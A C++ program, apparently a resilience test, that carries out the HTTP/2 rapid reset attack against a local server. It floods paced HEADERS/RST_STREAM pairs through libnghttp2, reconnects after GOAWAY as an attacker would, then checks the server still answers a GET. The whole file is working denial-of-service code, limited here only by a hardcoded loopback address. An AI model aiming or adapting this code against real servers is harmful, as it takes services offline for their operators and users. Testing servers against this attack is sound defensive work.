// rapid-reset PORT [PAIRS] [PAIRS_PER_SECOND] [PAIRS_PER_WRITE]
//
// The rapid reset attack on one HTTP/2 connection (prior knowledge, no TLS) to 127.0.0.1:PORT: PAIRS times
// (default 28000) a GET's HEADERS, then at once an RST_STREAM (CANCEL) for it, paced at PAIRS_PER_SECOND
// (default 2800; 0 for as fast as the connection takes them), PAIRS_PER_WRITE pairs to a write (default 1).
// The server's frames are read all along, so that its SETTINGS and PINGs are answered. A server that ends the
// connection (libnghttp2 sends GOAWAY once resets come faster than its limit) is connected to again, as an
// attacker would; only the pairs it took in count. A last GET, not reset, shows the server still serves. Prints
// "pairs N in S s over C connections, last status S".
#include <nghttp2/nghttp2.h>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <netinet/tcp.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

#include <algorithm>
#include <cerrno>
#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <string>
#include <vector>

namespace {

using Clock = std::chrono::steady_clock;

struct Client {
  int fd = -1;
  nghttp2_session* session = nullptr;
  std::vector<std::uint8_t> out;
  std::int32_t lastStream = -1;
  int lastStatus = 0;
  bool lastDone = false;
  bool broken = false;
  std::int32_t goawayLastStream = -1;  // from the server's GOAWAY, if one came
  bool pingAcked = false;
};

int onFrameReceived(nghttp2_session*, const nghttp2_frame* frame, void* data) {
  auto& client = *static_cast<Client*>(data);
  if (frame->hd.type == NGHTTP2_GOAWAY) client.goawayLastStream = frame->goaway.last_stream_id;
  if (frame->hd.type == NGHTTP2_PING && (frame->hd.flags & NGHTTP2_FLAG_ACK)) client.pingAcked = true;
  return 0;
}

int onHeader(nghttp2_session*, const nghttp2_frame* frame, const std::uint8_t* name, std::size_t nameLength,
             const std::uint8_t* value, std::size_t valueLength, std::uint8_t, void* data) {
  auto& client = *static_cast<Client*>(data);
  if (frame->hd.stream_id == client.lastStream && nameLength == 7 && std::memcmp(name, ":status", 7) == 0) {
    client.lastStatus = std::atoi(std::string(reinterpret_cast<const char*>(value), valueLength).c_str());
  }
  return 0;
}

int onStreamClose(nghttp2_session*, std::int32_t stream, std::uint32_t, void* data) {
  auto& client = *static_cast<Client*>(data);
  if (stream == client.lastStream) client.lastDone = true;
  return 0;
}

// Whatever the session has to send, appended to the pending output.
void collect(Client& client) {
  for (;;) {
    const std::uint8_t* data = nullptr;
    const auto length = nghttp2_session_mem_send(client.session, &data);
    if (length <= 0) return;
    client.out.insert(client.out.end(), data, data + length);
  }
}

void flush(Client& client) {
  std::size_t at = 0;
  while (at < client.out.size()) {
    const auto written = ::send(client.fd, client.out.data() + at, client.out.size() - at, MSG_NOSIGNAL);
    if (written < 0 && errno == EINTR) continue;
    if (written <= 0) {
      client.broken = true;
      break;
    }
    at += static_cast<std::size_t>(written);
  }
  client.out.clear();
}

// Reads what the server sent, waiting up to `wait` for it.
void readFor(Client& client, std::chrono::milliseconds wait) {
  pollfd ready{client.fd, POLLIN, 0};
  if (::poll(&ready, 1, static_cast<int>(wait.count())) <= 0) return;
  std::uint8_t buffer[64 * 1024];
  for (;;) {
    const auto count = ::recv(client.fd, buffer, sizeof buffer, MSG_DONTWAIT);
    if (count < 0 && (errno == EAGAIN || errno == EWOULDBLOCK)) break;
    if (count <= 0) {
      client.broken = true;
      return;
    }
    if (nghttp2_session_mem_recv(client.session, buffer, static_cast<std::size_t>(count)) < 0) {
      client.broken = true;
      return;
    }
  }
  collect(client);
  flush(client);
}

std::int32_t submitGet(Client& client, const std::string& authority) {
  const auto field = [](const char* name, const std::string& value) {
    return nghttp2_nv{reinterpret_cast<std::uint8_t*>(const_cast<char*>(name)),
                      reinterpret_cast<std::uint8_t*>(const_cast<char*>(value.c_str())), std::strlen(name),
                      value.size(), NGHTTP2_NV_FLAG_NONE};
  };
  static const std::string get = "GET", scheme = "http", path = "/";
  const nghttp2_nv fields[] = {field(":method", get), field(":scheme", scheme), field(":authority", authority),
                               field(":path", path)};
  return nghttp2_submit_request(client.session, nullptr, fields, 4, nullptr, nullptr);
}

}  // namespace

int main(int argc, char** argv) {
  if (argc < 2) {
    std::fprintf(stderr, "usage: rapid-reset PORT [PAIRS] [PAIRS_PER_SECOND] [PAIRS_PER_WRITE]\n");
    return 2;
  }
  const int port = std::atoi(argv[1]);
  const long pairs = argc > 2 ? std::atol(argv[2]) : 28000;
  const double rate = argc > 3 ? std::atof(argv[3]) : 2800;
  const long perWrite = argc > 4 ? std::max(1L, std::atol(argv[4])) : 1;
  const std::string authority = "127.0.0.1:" + std::to_string(port);

  const auto open = [&](Client& client) {
    client = Client{};
    client.fd = ::socket(AF_INET, SOCK_STREAM, 0);
    sockaddr_in address{};
    address.sin_family = AF_INET;
    address.sin_port = htons(static_cast<std::uint16_t>(port));
    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    if (::connect(client.fd, reinterpret_cast<sockaddr*>(&address), sizeof address) != 0) {
      std::perror("rapid-reset: connect");
      std::exit(1);
    }
    int one = 1;
    ::setsockopt(client.fd, IPPROTO_TCP, TCP_NODELAY, &one, sizeof one);
    nghttp2_session_callbacks* callbacks = nullptr;
    nghttp2_session_callbacks_new(&callbacks);
    nghttp2_session_callbacks_set_on_header_callback(callbacks, onHeader);
    nghttp2_session_callbacks_set_on_stream_close_callback(callbacks, onStreamClose);
    nghttp2_session_callbacks_set_on_frame_recv_callback(callbacks, onFrameReceived);
    nghttp2_session_client_new(&client.session, callbacks, &client);
    nghttp2_session_callbacks_del(callbacks);
    nghttp2_submit_settings(client.session, NGHTTP2_FLAG_NONE, nullptr, 0);
    collect(client);
    flush(client);
  };
  const auto close = [](Client& client) {
    nghttp2_session_del(client.session);
    ::close(client.fd);
  };
  const auto ended = [](const Client& client) {
    return client.broken || client.goawayLastStream >= 0 || !nghttp2_session_want_read(client.session);
  };

  Client client;
  open(client);
  int connections = 1;
  const auto start = Clock::now();
  long sent = 0;
  long sentHere = 0;  // on this connection
  const auto again = [&] {
    // Pairs past the GOAWAY's last stream were never taken in.
    if (client.goawayLastStream >= 0) sent -= sentHere - std::min<long>(sentHere, (client.goawayLastStream + 1) / 2);
    close(client);
    open(client);
    ++connections;
    sentHere = 0;
  };
  for (;;) {
    while (sent < pairs && !ended(client)) {
      for (long i = 0; i < perWrite && sent < pairs; ++i, ++sent, ++sentHere) {
        const auto stream = submitGet(client, authority);
        if (stream < 0) break;
        // The HEADERS must be out of the session before the reset is submitted, or the session drops both.
        collect(client);
        nghttp2_submit_rst_stream(client.session, NGHTTP2_FLAG_NONE, stream, NGHTTP2_CANCEL);
        collect(client);
      }
      flush(client);
      const auto due =
          rate > 0 ? start + std::chrono::duration_cast<Clock::duration>(std::chrono::duration<double>(sent / rate))
                   : Clock::now();
      do {
        const auto left = std::chrono::duration_cast<std::chrono::milliseconds>(due - Clock::now());
        readFor(client, std::max(left, std::chrono::milliseconds(0)));
      } while (Clock::now() < due && !ended(client));
    }
    // What the server made of the last pairs, which may still wait in the socket's buffers: a PING is answered
    // only once the frames before it are taken in, unless the server ends the connection first.
    client.pingAcked = false;
    nghttp2_submit_ping(client.session, NGHTTP2_FLAG_NONE, nullptr);
    collect(client);
    flush(client);
    const auto settleBy = Clock::now() + std::chrono::seconds(30);
    while (!client.pingAcked && !ended(client) && Clock::now() < settleBy) {
      readFor(client, std::chrono::milliseconds(50));
    }
    if (ended(client)) again();
    if (sent >= pairs) break;
  }
  const double seconds = std::chrono::duration<double>(Clock::now() - start).count();

  client.lastStream = submitGet(client, authority);
  collect(client);
  flush(client);
  const auto deadline = Clock::now() + std::chrono::seconds(10);
  while (!client.lastDone && !client.broken && Clock::now() < deadline) readFor(client, std::chrono::milliseconds(100));
  nghttp2_submit_goaway(client.session, NGHTTP2_FLAG_NONE, 0, NGHTTP2_NO_ERROR, nullptr, 0);
  collect(client);
  flush(client);
  close(client);
  std::printf("pairs %ld in %.2f s over %d connections, last status %d\n", sent, seconds, connections,
              client.lastStatus);
  return client.lastStatus == 200 ? 0 : 1;
}
